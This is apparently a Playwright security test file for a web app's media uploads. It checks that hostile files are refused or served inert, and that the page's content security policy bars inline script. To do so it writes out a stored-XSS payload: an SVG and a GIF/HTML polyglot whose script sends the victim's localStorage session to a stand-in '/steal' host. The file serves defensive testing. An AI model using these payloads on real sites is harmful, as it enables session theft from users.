import { test, expect, type APIRequestContext, type Request } from './support/test';
import { fixtureAccounts } from './support/signIn';
import { memberSignedIn } from './support/roomMembers';

test.use({ viewport: { width: 390, height: 844 } });

test.beforeEach(async ({ request }) => {
  await request.post('/__dev/reset', { data: {} });
});

const karim = { authorization: 'Bearer fixture-token-karim' };

// What a hostile member uploads: markup whose script writes a mark into the page's storage and
// sends the stored session to another host.
const steal =
  "localStorage.setItem('stolen','1');fetch('http://127.0.0.1:9/steal?'+encodeURIComponent(JSON.stringify(localStorage)))";
const svg = Buffer.from(
  `<svg xmlns="http://www.w3.org/2000/svg" onload="${steal.replaceAll('"', '&quot;')}"><script>${steal}</script></svg>`,
);
// A picture's first bytes, then a page: kept as the picture its bytes begin as, never as a page.
const polyglot = Buffer.concat([Buffer.from('GIF89a'), Buffer.from(`<html><body><script>${steal}</script>`)]);

/** Karim asks a link for a file, as the reel and song screens do, and puts the file to it. */
async function upload(request: APIRequestContext, name: string, type: string, bytes: Buffer) {
  const link = await request.post('/api/generate-upload-link', {
    headers: karim,
    data: { name, type, size: bytes.length },
  });
  const given = (await link.json()) as { upload_url: string; name: string };
  const put = await request.put(new URL(given.upload_url).pathname + new URL(given.upload_url).search, {
    headers: { 'content-type': type, 'content-length': String(bytes.length) },
    data: bytes,
  });
  return { name: given.name, status: put.status() };
}

test('a crafted SVG uploaded as a reel, a song or a chat picture runs nothing when Amira opens it, and her session stays home', async ({
  browser,
  request,
}) => {
  const amira = await memberSignedIn(browser, fixtureAccounts.amira);
  const origin = new URL(amira.url()).origin;
  const sent: Request[] = [];
  amira.context().on('request', (r) => sent.push(r));
  // Her token, as the app sends it to the API once it opens again.
  const apiCall = amira.waitForRequest((r) => r.url().includes('/api/') && !!r.headers().authorization);
  await amira.reload();
  await expect(amira.getByTestId('layout_page')).toBeVisible();
  const token = (await apiCall).headers().authorization!.replace('Bearer ', '');
  const storage = () => amira.evaluate(() => JSON.stringify({ ...localStorage }));
  const before = Object.keys(JSON.parse(await storage()) as object);

  // The storage host keeps none of them: their bytes are no video and no sound.
  const reel = await upload(request, 'x.svg', 'video/mp4', svg);
  const song = await upload(request, 'song.svg', 'audio/mpeg', svg);
  expect([reel.status, song.status]).toEqual([415, 415]);
  // In a chat, the SVG is refused; the page behind a picture's first bytes is kept as that picture.
  const chat = (file: Buffer, name: string, type: string) =>
    request.post('/api/Dore-Message', {
      headers: karim,
      multipart: { user_id: '1001', 'file[]': { name, mimeType: type, buffer: file } },
    });
  expect((await chat(svg, 'x.svg', 'image/svg+xml')).status()).toBe(422);
  const kept = (await (await chat(polyglot, 'x.html', 'text/html')).json()) as {
    message: { albums: Array<{ file: string }> };
  };
  const picture = kept.message.albums[0]!.file;
  expect(picture).toMatch(/^chat\/\d+-[0-9a-f]+\.gif$/);

  // Amira opens each address in her browser, on the app's own origin.
  for (const address of [reel.name, song.name, picture]) {
    const tab = await amira.context().newPage();
    const opened = await tab.goto(`${origin}/vestra_media/${address}`);
    const headers = opened?.headers() ?? {};
    if (opened?.status() === 200) {
      expect(headers['content-type']).toBe('image/gif');
      expect(headers['x-content-type-options']).toBe('nosniff');
      expect(headers['content-security-policy']).toContain('sandbox');
    } else expect(opened?.status()).toBe(404);
    await tab.waitForTimeout(300);
    await tab.close();
  }
  // Nothing wrote into her storage and nothing was taken out of it: her session is still there.
  const after = JSON.parse(await storage()) as Record<string, string>;
  expect(after).not.toHaveProperty('stolen');
  expect(Object.keys(after)).toEqual(expect.arrayContaining(before));
  // Her token went to the API only, never to another host or as part of an address.
  const leaked = sent.filter((r) => {
    const carries = r.url().includes(token) || (r.headers().authorization ?? '').includes(token);
    return (
      r.url().includes('/steal') ||
      (carries && !r.url().startsWith(`${origin}/api/`) && !r.url().startsWith(`${origin}/broadcasting`))
    );
  });
  expect(leaked.map((r) => r.url())).toEqual([]);
});

test("the app's page allows no inline script it was not built with", async ({ request }) => {
  const shell = await request.get('/');
  const policy = shell.headers()['content-security-policy'] ?? '';
  expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/=]+'/);
  expect(policy).not.toContain('unsafe-inline');
  const deep = await request.get('/layout');
  expect(deep.headers()['content-security-policy']).toBe(policy);
});
